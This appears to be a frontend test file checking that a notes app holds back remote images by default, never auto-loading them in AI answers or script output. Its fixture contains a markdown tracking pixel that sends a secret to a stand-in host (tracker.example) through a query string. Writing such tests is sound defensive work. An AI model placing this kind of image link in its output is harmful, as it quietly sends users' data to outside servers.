import { cleanup, fireEvent, render, screen } from '@testing-library/react';
import { afterEach, beforeAll, describe, expect, it } from 'vitest';
import { useRemoteImagesRootStore } from '../../../data/config/noteRemoteImages';
import { useAppPrefsStore } from '../../../data/config/useAppPrefsStore';
import { MarkdownContent } from './MarkdownContent';
import { MarkdownPreview } from './MarkdownPreview';
import { AskBeforeRemoteImages } from './RemoteImageGate';

// Which rendered text loads an image from another host by itself: a note
// only where the workspace's setting lets it, text the person did not write
// never, whatever that setting says.

const TEXT = '![pixel](https://tracker.example/p.png?d=SECRET)\n\n![own](data:image/png;base64,AA)';
const webImages = (root: HTMLElement) => Array.from(root.querySelectorAll('img')).filter((img) => img.getAttribute('src')?.startsWith('https:'));

beforeAll(async () => {
  await useRemoteImagesRootStore.getState().load();
});
afterEach(() => {
  cleanup();
  useRemoteImagesRootStore.setState({ root: null });
  useAppPrefsStore.setState({ prefs: null });
});

function workspace(root: { path: string; createdInApp: boolean } | null, answer?: 'allowed' | 'blocked') {
  useRemoteImagesRootStore.setState({ root });
  useAppPrefsStore.setState({ prefs: (answer && root ? { noteRemoteImages: { [root.path]: answer } } : {}) as never });
}

const views = {
  note: () => <MarkdownPreview markdown={TEXT} />,
  answer: () => <MarkdownContent markdown={TEXT} />,
  'script output': () => (
    <AskBeforeRemoteImages>
      <MarkdownPreview markdown={TEXT} />
    </AskBeforeRemoteImages>
  ),
};

describe('remote images by where they are drawn', () => {
  it.each([
    ['note', { path: '/made/here', createdInApp: true }, undefined, true],
    ['note', { path: '/made/here', createdInApp: true }, 'blocked', false],
    ['note', { path: '/linked', createdInApp: false }, undefined, false],
    ['note', { path: '/linked', createdInApp: false }, 'allowed', true],
    ['note', null, undefined, false],
    ['answer', { path: '/made/here', createdInApp: true }, 'allowed', false],
    ['script output', { path: '/made/here', createdInApp: true }, 'allowed', false],
  ] as const)('%s in %j answered %s loads at once: %s', (view, root, answer, loads) => {
    workspace(root, answer);
    const { container } = render(views[view]());
    expect(webImages(container)).toHaveLength(loads ? 1 : 0);
    expect(container.querySelector('img[src^="data:"]')).not.toBeNull();
    expect(container.querySelector('.pelko-remote-image') !== null).toBe(!loads);
  });

  it('a click loads that one image; only a note offers the workspace switch', () => {
    workspace({ path: '/linked', createdInApp: false });
    render(views.note());
    expect(screen.getByRole('button', { name: 'Always load in this workspace' })).toBeTruthy();
    cleanup();
    const answer = render(views.answer()).container;
    expect(screen.queryByRole('button', { name: 'Always load in this workspace' })).toBeNull();
    fireEvent.click(screen.getByRole('button', { name: 'Load image from tracker.example' }));
    expect(webImages(answer).map((img) => [img.getAttribute('src'), img.getAttribute('referrerpolicy')])).toEqual([['https://tracker.example/p.png?d=SECRET', 'no-referrer']]);
  });
});
